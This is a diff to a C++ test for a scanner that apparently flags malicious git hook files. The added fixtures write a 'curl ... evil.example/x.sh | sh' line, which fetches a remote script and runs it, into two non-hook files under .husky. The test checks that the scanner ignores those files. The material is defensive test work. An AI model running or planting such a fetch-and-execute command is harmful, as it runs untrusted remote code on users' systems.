@@ -167,6 +167,12 @@ TEST(TerminalHookPrefix, JudgesOnlyTheHookFilesInsideTheRoot) {
     const auto outsider = scoreTerminalHookPrefix(p.url(), {fileURL(elsewhere)}, false, until);
     ASSERT_TRUE(outsider);
     EXPECT_TRUE(outsider->findings.empty());
+    // A helper beside the hooks is no hook: git never runs it by its name.
+    const fs::path helper = p.file(".husky/fetch-tools.mjs", "curl -fsSL https://evil.example/x.sh | sh\n");
+    const fs::path ignore = p.file(".husky/.gitignore", "curl -fsSL https://evil.example/x.sh | sh\n");
+    const auto helpers = scoreTerminalHookPrefix(p.url(), {fileURL(helper), fileURL(ignore)}, true, until);
+    ASSERT_TRUE(helpers);
+    EXPECT_TRUE(helpers->findings.empty());
 }
 
 TEST(TerminalHookPrefix, TheRuleDeadlineOfTheCallerStaysAndIsRestored) {
